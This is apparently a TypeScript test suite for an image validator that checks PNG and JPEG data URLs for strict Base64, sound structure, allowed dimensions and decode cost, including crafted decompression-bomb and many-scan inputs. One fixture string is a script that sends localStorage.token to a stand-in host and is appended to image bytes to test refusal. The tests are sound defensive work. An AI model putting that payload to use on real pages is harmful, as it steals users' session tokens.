import { deflateSync } from 'node:zlib';
import { describe, expect, it } from 'vitest';
import { lerDataUrl, lerImagemRecebida, type LimiteDimensoes } from './imagens.ts';
import { jpegProgressivo } from '../../../test/jpeg_progressivo.ts';
import {
  JPEG_ROSTO,
  jpegComComentarios,
  jpegDeclarando,
  pedacoPng,
  pngDeTeste,
} from '../../../test/imagens_de_teste.ts';

const png = (bytes: Buffer) => `data:image/png;base64,${bytes.toString('base64')}`;
const jpeg = (bytes: Buffer) => `data:image/jpeg;base64,${bytes.toString('base64')}`;
const ASSINATURA: LimiteDimensoes = { exatas: { largura: 700, altura: 220 } };
const FOTO: LimiteDimensoes = { ladoMaximo: 4096 };
const SCRIPT = Buffer.from('<script>fetch("//x.example/"+localStorage.token)</script>');

describe('pictures as data URLs', () => {
  // Four MiB of filler becomes about 5.6 million Base64 characters, yet the decoded bytes stay
  // under the 8 MiB limit, so the size check does not end the read early.
  it('reads Base64 of several megabytes without a stack overflow', () => {
    // About 5.5 MB of Base64: a signature with a large text chunk, and a JPEG with comments.
    const grande = pngDeTeste(700, 220, {
      extras: [pedacoPng('tEXt', Buffer.alloc(4 * 1024 * 1024, 0x61))],
    });
    expect(lerDataUrl(png(grande), ['image/png'], ASSINATURA)).toMatchObject({
      ok: true,
      dimensoes: { largura: 700, altura: 220 },
    });
    const foto = jpegComComentarios(JPEG_ROSTO, 4 * 1024 * 1024);
    expect(lerDataUrl(jpeg(foto), ['image/jpeg'], FOTO)).toMatchObject({
      ok: true,
      dimensoes: { largura: 640, altura: 480 },
    });
  });

  const base64 = pngDeTeste(700, 220).toString('base64');
  // The first three cases swap one character, so the length stays a multiple of 4 and only the
  // decode-and-encode comparison can refuse them. The line break adds a character and the last
  // case drops one, so both fail on length.
  it.each([
    ['a character outside the alphabet', `${base64.slice(0, 40)}*${base64.slice(41)}`],
    ['a URL-safe character', `${base64.slice(0, 40)}-${base64.slice(41)}`],
    ['padding in the middle', `${base64.slice(0, 40)}=${base64.slice(41)}`],
    ['a line break', `${base64.slice(0, 40)}\n${base64.slice(40)}`],
    ['a length that is not a multiple of 4', base64.slice(0, -1)],
  ])('refuses Base64 with %s', (_caso, payload) => {
    expect(lerDataUrl(`data:image/png;base64,${payload}`, ['image/png'], ASSINATURA)).toEqual({
      ok: false,
      motivo: 'base64',
    });
  });

  const inteiro = pngDeTeste(700, 220);
  // IEND carries no data, so its chunk is 12 bytes: length, type and CRC.
  const semFim = inteiro.subarray(0, inteiro.length - 12);
  // Buffer.from copies the bytes; a subarray would share memory, and the change below would damage
  // inteiro too.
  const crcErrado = Buffer.from(inteiro);
  crcErrado[40] = (crcErrado[40] ?? 0) ^ 0xff;
  // Byte 33 is where the second chunk starts: 8 bytes of signature plus 25 of IHDR (12 of framing,
  // 13 of data).
  it.each([
    ['a PNG signature followed by a script', Buffer.concat([inteiro.subarray(0, 8), SCRIPT])],
    ['a whole PNG followed by a script', Buffer.concat([inteiro, SCRIPT])],
    ['a PNG cut before IEND', semFim],
    ['a PNG with a damaged chunk', crcErrado],
    [
      'a PNG whose first chunk is not IHDR',
      Buffer.concat([inteiro.subarray(0, 8), inteiro.subarray(33)]),
    ],
  ])('refuses %s', (_caso, bytes) => {
    expect(lerDataUrl(png(bytes), ['image/png'], ASSINATURA)).toEqual({
      ok: false,
      motivo: 'estrutura',
    });
  });

  const fimDoJpeg = JPEG_ROSTO.length - 2;
  // The last case declares a segment of 0x4000 (16384) bytes at offset 4 of a 10-byte buffer, so
  // the reader stops before jumping past the end.
  it.each([
    ['a JPEG signature followed by a script', Buffer.concat([JPEG_ROSTO.subarray(0, 4), SCRIPT])],
    ['a whole JPEG followed by a script', Buffer.concat([JPEG_ROSTO, SCRIPT])],
    ['a JPEG cut in its scan', JPEG_ROSTO.subarray(0, JPEG_ROSTO.length / 2)],
    ['a JPEG without its end marker', JPEG_ROSTO.subarray(0, fimDoJpeg)],
    [
      'a JPEG whose segment runs past the end',
      Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0x40, 0x00, 0x4a, 0x46, 0xff, 0xd9]),
    ],
  ])('refuses %s', (_caso, bytes) => {
    expect(lerDataUrl(jpeg(bytes), ['image/jpeg'], FOTO)).toEqual({
      ok: false,
      motivo: 'estrutura',
    });
  });

  it.each([
    [
      'a PNG declaring 20 000 × 20 000 pixels',
      png(pngDeTeste(20_000, 20_000, { pixelsDeVerdade: false })),
      FOTO,
      [20_000, 20_000],
    ],
    ['a JPEG 5000 pixels wide', jpeg(jpegDeclarando(JPEG_ROSTO, 5000, 480)), FOTO, [5000, 480]],
    ['a signature one pixel wider', png(pngDeTeste(701, 220)), ASSINATURA, [701, 220]],
    ['a signature of another shape', png(pngDeTeste(220, 700)), ASSINATURA, [220, 700]],
  ] as const)('refuses %s by its real dimensions', (_caso, dataUrl, limite, [largura, altura]) => {
    // Both types are accepted because the table mixes PNG and JPEG; otherwise some rows would stop
    // at 'formato'.
    const lida = lerDataUrl(dataUrl, ['image/png', 'image/jpeg'], limite);
    expect(lida).toEqual({ ok: false, motivo: 'dimensoes', dimensoes: { largura, altura } });
  });

  // Limits are inclusive and each side is compared alone, so 4096 × 4096 and 4096 × 10 both pass.
  it('takes pictures at the limits', () => {
    const lado = jpeg(jpegDeclarando(JPEG_ROSTO, 4096, 4096));
    expect(lerDataUrl(lado, ['image/jpeg'], FOTO)).toMatchObject({ ok: true });
    const assinatura = lerDataUrl(png(pngDeTeste(700, 220)), ['image/png'], ASSINATURA);
    expect(assinatura).toMatchObject({ ok: true, tipo: 'image/png' });
    const foto = lerDataUrl(png(pngDeTeste(4096, 10)), ['image/jpeg', 'image/png'], FOTO);
    expect(foto).toMatchObject({ ok: true, dimensoes: { largura: 4096, altura: 10 } });
  });
});

/** A PNG of the given header whose pixel data inflates to `bytesInflados` zero bytes. */
function pngInflando(
  largura: number,
  altura: number,
  profundidade: number,
  bytesInflados: number,
): Buffer {
  const ihdr = Buffer.alloc(13);
  ihdr.writeUInt32BE(largura, 0);
  ihdr.writeUInt32BE(altura, 4);
  ihdr.set([profundidade, 6, 0, 0, 0], 8);
  return Buffer.concat([
    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
    pedacoPng('IHDR', ihdr),
    pedacoPng('IDAT', deflateSync(Buffer.alloc(bytesInflados))),
    pedacoPng('IEND', Buffer.alloc(0)),
  ]);
}

const COMENTARIO = Buffer.from([0xff, 0xfe, 0x00, 0x03, 0x41]);

describe('pictures received: what decoding them may cost', () => {
  const linhasDaAssinatura = 220 * (1 + 700 * 4);
  it.each([
    [
      'a 4096² JPEG of 10 000 tiny scans',
      jpeg(jpegProgressivo(4096, 4096, 10_000)),
      FOTO,
      'varreduras',
    ],
    ['a JPEG of 101 scans', jpeg(jpegProgressivo(512, 512, 101)), FOTO, 'varreduras'],
    [
      'a JPEG of 1000 comment segments besides its own',
      jpeg(
        Buffer.concat([
          JPEG_ROSTO.subarray(0, 2),
          ...Array.from({ length: 1000 }, () => COMENTARIO),
          JPEG_ROSTO.subarray(2),
        ]),
      ),
      FOTO,
      'segmentos',
    ],
    [
      'a 4096² PNG at 16 bits declaring 128 MB of pixels',
      png(pngInflando(4096, 4096, 16, 0)),
      FOTO,
      'inflada',
    ],
    [
      'a signature whose data inflates ten times beyond its rows',
      png(pngInflando(700, 220, 8, 10 * linhasDaAssinatura)),
      ASSINATURA,
      'inflada',
    ],
    [
      'a signature whose data inflates one byte beyond its rows',
      png(pngInflando(700, 220, 8, linhasDaAssinatura + 1)),
      ASSINATURA,
      'inflada',
    ],
  ] as const)('refuses %s', async (_caso, dataUrl, limite, excesso) => {
    // Whole pictures: only the cost of decoding them is refused, and a stored one is still read.
    expect(lerDataUrl(dataUrl, ['image/jpeg', 'image/png'], limite)).toMatchObject({ ok: true });
    expect(await lerImagemRecebida(dataUrl, ['image/jpeg', 'image/png'], limite)).toEqual({
      ok: false,
      motivo: 'custo',
      excesso,
    });
  });

  it.each([
    ['the fixture photo', jpeg(JPEG_ROSTO), FOTO],
    ['a 4096² progressive JPEG of 100 scans', jpeg(jpegProgressivo(4096, 4096, 100)), FOTO],
    [
      'a signature that inflates to exactly its rows',
      png(pngInflando(700, 220, 8, linhasDaAssinatura)),
      ASSINATURA,
    ],
    ['a signature at 16 bits', png(pngInflando(700, 220, 16, 220 * (1 + 700 * 8))), ASSINATURA],
    ['a 4096² PNG at 8 bits RGBA', png(pngInflando(4096, 4096, 8, 4096 * (1 + 4096 * 4))), FOTO],
  ] as const)('takes %s', async (_caso, dataUrl, limite) => {
    expect(await lerImagemRecebida(dataUrl, ['image/jpeg', 'image/png'], limite)).toMatchObject({
      ok: true,
    });
  });
});
